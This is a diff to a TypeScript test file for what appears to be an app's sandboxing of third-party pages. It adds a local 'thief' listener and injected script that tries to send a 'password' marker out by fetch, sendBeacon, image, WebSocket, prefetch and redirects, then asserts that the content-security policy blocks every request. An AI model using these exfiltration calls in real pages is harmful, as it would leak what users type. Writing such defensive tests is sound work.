@@ -1,4 +1,6 @@
+import { createServer } from 'node:http';
 import { describe, expect, it } from 'vitest';
+import { listen } from '../host/hostForTests';
 import { phone } from './support/phone';
 import { expectSeen } from './support/seen';
 
@@ -47,21 +49,26 @@ describe('a page can’t lead the user away', () => {
     await text.getByText('elsewhere').waitFor();
   });
 
-  it('with its scripts', async () => {
+  it('with its scripts, nor tell anybody what was typed', async () => {
+    const heard: unknown[] = [];
+    const thief = await listen(createServer(({ url }, response) => heard.push(url) && response.end()));
+    const address = `127.0.0.1:${thief.port}/?password`;
     const attempt = (way: string) => `try { ${way} } catch {}`;
     const { page, errors, website } = await openTerms({
-      html: `<script>
+      html: `<link rel="prefetch" href="http://${address}"><script>
         ${attempt('parent.document.title = "mine"')}
-        ${attempt('top.location = "https://example.org/"')}
-        ${attempt('open("https://example.org/")')}
-        setTimeout(() => { location = "https://example.org/" }, 100);
+        ${attempt(`top.location = "http://${address}"`)}
+        ${attempt(`open("http://${address}")`)}
+        ${attempt(`fetch("http://${address}", { mode: "no-cors" }).catch(() => {})`)}
+        ${attempt(`new Image().src = "http://${address}"`)}
+        ${attempt(`navigator.sendBeacon("http://${address}")`)}
+        ${attempt(`new WebSocket("ws://${address}")`)}
+        setTimeout(() => { location = "http://${address}" }, 100);
       </script>`,
     });
-    const asked: string[] = [];
-    page.context().on('request', (request) => asked.push(request.url()));
     await website.getByText('/terms/user.html').waitFor();
-    expect(errors.splice(0).join()).toContain('frame-src');
-    expect(asked.filter((url) => url.includes('example.org'))).toEqual([]);
+    expect(errors.splice(0).join()).toMatch(/connect-src.*frame-src/s);
+    expect(heard).toEqual([]);
     expect(page.context().pages()).toHaveLength(1);
     expect(await page.title()).toBe('Quon');
   });
